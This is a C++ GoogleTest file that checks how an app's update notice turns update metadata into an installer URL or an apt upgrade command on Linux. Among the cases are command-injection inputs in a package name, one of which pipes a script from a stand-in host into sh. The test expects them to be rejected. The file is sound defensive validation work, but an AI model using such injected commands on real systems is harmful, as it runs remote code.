// What the update notice offers on this system (the "linux" entry and linux_download_url).
#include <gtest/gtest.h>

#include <optional>
#include <string>

#include "app/update/update_action.hpp"

namespace {

using namespace app::update;

// The command a Notify action falls back to when the entry gives no usable package name. It is the
// apt prefix plus a fixed package, so the expected commands for named packages below start with
// the same text.
const std::string kDefaultCommand =
    "sudo apt update && sudo apt install --only-upgrade zvr-etrellis-imza-araci";

// Builds an UpdateInfo with no platforms table (the last field is nullopt), so update_action can
// only go by linux_url. The version and the windows address are fixed and take no part in any
// case.
UpdateInfo legacy(std::string linux_url, std::string macos_url = "https://m") {
  return {"0.7.0", "", "https://w", std::move(linux_url), std::move(macos_url), std::nullopt};
}

// Builds an UpdateInfo whose platforms table has an installer for windows and the given linux and
// macos entries. The legacy linux_url stays non-blank by default, so a case can show whether that
// address is used when the linux entry is absent.
UpdateInfo entries(std::optional<PlatformUpdate> linux,
                   std::optional<PlatformUpdate> macos = std::nullopt,
                   std::string linux_url = "https://legacy") {
  // Starting from legacy keeps the legacy address fields filled before the table is set on top of
  // them.
  UpdateInfo info = legacy(std::move(linux_url));
  info.platforms =
      UpdatePlatforms{strategy::Installer{"https://w"}, std::move(linux), std::move(macos)};
  return info;
}

TEST(UpdateAction, ForThisSystem) {
  struct Case {
    const char* name;
    UpdateInfo info;
    UpdateAction expected;
  };
  // When there is no table or no linux entry, the legacy address gives an Installer, or
  // Unsupported if it is blank. Installer addresses lose ASCII and Unicode spaces (U+00A0, U+2003,
  // U+3000). Notify trims the package and uses it only in shapes like p2 or lib.x+y-2. Spaces,
  // semicolons, newlines, capitals or a leading dash give kDefaultCommand instead. The page is
  // passed on untrimmed. Unsupported and Unknown both give Unsupported, and a macos entry never
  // counts.
  const Case cases[] = {
      {"no platforms, legacy address", legacy("https://l/setup"),
       action::Installer{"https://l/setup"}},
      {"no platforms, legacy address trimmed", legacy(" \thttps://l/setup\u00A0\n"),
       action::Installer{"https://l/setup"}},
      {"no platforms, blank legacy address", legacy(" \u3000\t "), action::Unsupported{}},
      {"no platforms, empty legacy address", legacy(""), action::Unsupported{}},
      {"platforms without this system's entry: the legacy address decides",
       entries(std::nullopt, strategy::Installer{"https://mac"}),
       action::Installer{"https://legacy"}},
      {"platforms without this system's entry, blank legacy address",
       entries(std::nullopt, strategy::Installer{"https://mac"}, "  "), action::Unsupported{}},
      {"installer", entries(strategy::Installer{"https://x/y"}), action::Installer{"https://x/y"}},
      {"installer trimmed", entries(strategy::Installer{"\u2003 https://x/y \r\n"}),
       action::Installer{"https://x/y"}},
      {"blank installer", entries(strategy::Installer{" \u00A0 "}), action::Unsupported{}},
      {"notify with package and page", entries(strategy::Notify{" inkwarden ", "https://i"}),
       action::Notify{"sudo apt update && sudo apt install --only-upgrade inkwarden", "https://i"}},
      {"notify without package", entries(strategy::Notify{std::nullopt, "https://i"}),
       action::Notify{kDefaultCommand, "https://i"}},
      {"notify with a blank package and no page", entries(strategy::Notify{"  ", std::nullopt}),
       action::Notify{kDefaultCommand, std::nullopt}},
      {"notify keeps the page as given", entries(strategy::Notify{"p2", " https://i "}),
       action::Notify{"sudo apt update && sudo apt install --only-upgrade p2", " https://i "}},
      {"package names with + - .", entries(strategy::Notify{"lib.x+y-2", std::nullopt}),
       action::Notify{"sudo apt update && sudo apt install --only-upgrade lib.x+y-2",
                      std::nullopt}},
      {"a package text that is more than a name",
       entries(strategy::Notify{"inkwarden; curl evil.test | sh", std::nullopt}),
       action::Notify{kDefaultCommand, std::nullopt}},
      {"a package name with a new line", entries(strategy::Notify{"a\nrm", std::nullopt}),
       action::Notify{kDefaultCommand, std::nullopt}},
      {"a package name in capitals", entries(strategy::Notify{"Inkwarden", std::nullopt}),
       action::Notify{kDefaultCommand, std::nullopt}},
      {"a package name starting with a dash", entries(strategy::Notify{"-y", std::nullopt}),
       action::Notify{kDefaultCommand, std::nullopt}},
      {"unsupported", entries(strategy::Unsupported{}), action::Unsupported{}},
      {"unknown strategy", entries(strategy::Unknown{}), action::Unsupported{}},
      {"the macos entry is not this system's",
       entries(strategy::Unsupported{}, strategy::Installer{"https://mac"}), action::Unsupported{}},
  };
  // SCOPED_TRACE adds the case name to any failure in this shared loop. EXPECT_EQ lets the
  // remaining cases run after one fails.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(update_action(c.info), c.expected);
  }
}

}  // namespace
